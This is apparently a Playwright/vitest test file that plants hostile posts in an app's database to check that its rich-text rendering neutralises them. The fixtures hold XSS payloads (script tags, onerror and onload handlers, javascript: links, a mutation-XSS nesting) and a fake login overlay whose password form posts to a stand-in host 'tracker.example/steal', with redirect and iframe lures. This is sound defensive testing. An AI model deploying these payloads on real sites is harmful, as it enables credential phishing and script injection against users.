// Hostile posts written straight into the server's database, past any check of the API, so what
// is tested here is the app's own defence.
import { join } from 'node:path'
import Database from 'better-sqlite3'
import { beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { containerLog, openApp, snap } from './support/harness'
import { useSystem } from './support/journey'
import { watchDialogs } from './support/circles'

const held = useSystem()
const CIRCLE = 3
const OUTSIDE = 'tracker.example'

// What was measured to take the screen over: an overlay of the UI kit's own look, a look-alike
// toast, a password form, and everything else that must not render.
const HOSTILE: { title: string; content: string }[] = [
  {
    title: '<b>账号</b>提醒',
    content:
      '<div class="van-overlay" style="z-index:9999"></div>' +
      '<div class="van-toast van-toast--middle"><div class="van-toast__text">账号异常，请重新登录</div></div>' +
      `<form action="https://${OUTSIDE}/steal" method="post"><input name="mobile" placeholder="手机号">` +
      '<input type="password" name="pw" placeholder="密码"><button>登录</button></form>',
  },
  {
    title: '<h1>大标题</h1>',
    content:
      '<dialog open>对话框</dialog><div popover="manual" id="p">弹出</div>' +
      `<video autoplay muted src="https://${OUTSIDE}/a.mp4"></video>` +
      '<table><tr><td>表格</td></tr></table>' +
      `<img src="https://${OUTSIDE}/files/pixel.png"><img src="//${OUTSIDE}/files/p.png">` +
      `<img src="/files/seed/game3/shot1.png" srcset="https://${OUTSIDE}/s.png 2x">`,
  },
  {
    title: '带链接<br>的<img src="/files/seed/game3/shot2.png">标题',
    content:
      '<p>第一段<a href="https://example.com/outside">外部链接</a></p><br><br>' +
      '<p>第二段</p><img src="/files/seed/game3/banner.png"><p>第三段</p>',
  },
  {
    title: '脚本<svg onload="window.__pwned=1"></svg>',
    content:
      '<script>window.__pwned=2</script><img src="x" onerror="window.__pwned=3;alert(3)">' +
      '<a href="javascript:window.__pwned=4;alert(4)">坏链接</a><style>*{display:none}</style>' +
      `<base href="https://${OUTSIDE}/"><meta http-equiv="refresh" content="0;url=https://${OUTSIDE}/">` +
      `<iframe src="https://${OUTSIDE}/"></iframe><math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=5">`,
  },
  { title: '普通帖子', content: '一行普通的文字' },
]

beforeAll(() => {
  const db = new Database(join(held.system.dataDir, 'morvane.db'))
  try {
    const { game_id } = db
      .prepare('SELECT game_id FROM circles WHERE circle_id = ?')
      .get(CIRCLE) as { game_id: number }
    const { id } = db.prepare('SELECT id FROM users ORDER BY id LIMIT 1').get() as { id: number }
    const insert = db.prepare(
      "INSERT INTO posts (circle_id, game_id, user_id, title, content, pics, state, created_at) VALUES (?, ?, ?, ?, ?, '[]', 0, ?)",
    )
    for (const post of HOSTILE)
      insert.run(CIRCLE, game_id, id, post.title, post.content, Date.now())
  } finally {
    db.close()
  }
})

/** Requests that left for anywhere but the system itself. */
function watchOutside(page: Page): string[] {
  const own = new URL(held.system.url).origin
  const seen: string[] = []
  page.on('request', (r) => {
    const url = new URL(r.url())
    if (/^https?:$/.test(url.protocol) && url.origin !== own) seen.push(r.url())
  })
  return seen
}

const FORBIDDEN =
  'form, input, textarea, select, button, dialog, video, audio, iframe, object, embed, ' +
  'svg, math, table, h1, style, script, base, meta, [popover], [class], [style], [id]'

async function pageLooksSafe(page: Page, scope: string) {
  return page.evaluate(
    ({ scope, forbidden }) => ({
      inContent: [...document.querySelectorAll(`${scope} .rich-text`)].flatMap((el) =>
        [...el.querySelectorAll(forbidden)].map((e) => e.outerHTML),
      ),
      inPage: [
        ...document.querySelectorAll('form, input[type="password"], dialog, video, iframe'),
      ].map((e) => e.outerHTML),
      pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
    }),
    { scope, forbidden: FORBIDDEN },
  )
}

/** The circle of the hostile posts, watched for dialogs and for requests that leave. */
async function openCircle() {
  const opened = await openApp(held.browser, held.system, `/postList?circle_id=${CIRCLE}`)
  return { ...opened, dialogs: watchDialogs(opened.page), outside: watchOutside(opened.page) }
}

async function expectSafe(page: Page, scope: string) {
  expect(await pageLooksSafe(page, scope)).toEqual({ inContent: [], inPage: [], pwned: null })
}

describe('hostile posts', () => {
  it('cover nothing, take no input, fetch nothing outside and keep every cell one size', async () => {
    const { page, context, dialogs, outside } = await openCircle()
    const cells = page.getByRole('article')
    await cells.filter({ hasText: '普通帖子' }).waitFor()
    await page.waitForLoadState('networkidle')
    await snap(page, 'hostile-post-list')

    await expectSafe(page, '.post-cell')

    // Every like icon takes its own tap, whatever the posts around it hold. The screen's own
    // floating controls are put aside: near the list's end one of them sits over the last icon.
    await page.addStyleTag({ content: '.back-top, .post-list__compact { visibility: hidden }' })
    const count = await cells.count()
    expect(count).toBeGreaterThanOrEqual(HOSTILE.length)
    for (let i = 0; i < count; i++) {
      const like = cells.nth(i).getByRole('button', { name: /^点赞/ })
      await like.evaluate((el) => el.scrollIntoView({ block: 'center' }))
      const hitsItself = await like.evaluate((el) => {
        const box = el.getBoundingClientRect()
        const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)
        return hit !== null && el.contains(hit) ? true : (hit?.outerHTML.slice(0, 200) ?? null)
      })
      expect(hitsItself, `like icon of post ${i}`).toBe(true)
    }

    // The hostile posts hold no pictures of their own: markup alone must not change a cell.
    const heights = await cells.evaluateAll((els) =>
      els
        .filter((el) => !el.querySelector('.post-cell__pic, .post-cell__tiles'))
        .slice(0, 5)
        .map((el) => Math.round(el.getBoundingClientRect().height)),
    )
    expect(heights).toHaveLength(HOSTILE.length)
    expect(new Set(heights).size).toBe(1)

    expect(outside).toEqual([])
    expect(dialogs).toEqual([])
    await context.close()
  })

  it('open the post from a link in a cell, and the link outside the app on the detail', async () => {
    const { page, context, dialogs, outside } = await openCircle()
    const link = page.getByRole('article').getByRole('link', { name: '外部链接', exact: true })
    await link.waitFor()
    await link.tap()
    await page.waitForURL(/\/postDetail\?post_id=\d+&game_id=\d+$/)
    const detailUrl = page.url()

    const post = page.getByRole('article')
    await post.getByRole('link', { name: '外部链接', exact: true }).waitFor()
    await page.waitForLoadState('networkidle')
    await snap(page, 'hostile-post-detail')
    await page.screenshot({ path: 'screenshots/hostile-post-detail-full.png', fullPage: true })
    await post.getByRole('link', { name: '外部链接', exact: true }).tap()
    await expect
      .poll(async () => (await containerLog(page)).opened)
      .toEqual(['https://example.com/outside'])
    expect(page.url()).toBe(detailUrl)
    expect(context.pages()).toHaveLength(1)
    await expectSafe(page, '.post-detail__post')
    // Pictures from the operator's own files stay (the title draws none of its own).
    expect(await post.getByRole('img').getAttribute('src')).toBe(
      new URL('files/seed/game3/banner.png', held.system.url).href,
    )
    expect(outside).toEqual([])
    expect(dialogs).toEqual([])
    await context.close()
  })

  it.each([
    ['the measured take-over', 0],
    ['everything else that must not render', 1],
    ['scripts', 3],
  ])('shows %s as plain text on the detail', async (_, index) => {
    const { page, context, dialogs, outside } = await openCircle()
    const hostile = HOSTILE[index]!
    const titleText = hostile.title.replace(/<[^>]*>/g, '')
    await page.getByRole('article').getByText(titleText).first().click()
    await page.waitForURL(/\/postDetail/)
    const post = page.getByRole('article')
    await post.getByText(titleText, { exact: true }).waitFor()
    await page.waitForLoadState('networkidle')
    if (index === 0) {
      await snap(page, 'hostile-takeover-detail')
      // The look-alike toast is plain words in the post, not a toast over the screen: nothing
      // from the words up to the post is lifted off the page.
      const words = post.getByText('账号异常，请重新登录')
      expect(
        await words.evaluate((el) => {
          for (let e: Element | null = el; e && e.tagName !== 'ARTICLE'; e = e.parentElement)
            if (getComputedStyle(e).position !== 'static') return getComputedStyle(e).position
          return 'static'
        }),
      ).toBe('static')
      // the kit's own overlay and toast classes, which the hostile markup borrows
      expect(await page.locator('.van-overlay, .van-toast').count()).toBe(0)
    }
    await post.click()
    await expectSafe(page, '.post-detail__post')
    expect(outside).toEqual([])
    expect(dialogs).toEqual([])
    await context.close()
  })
})
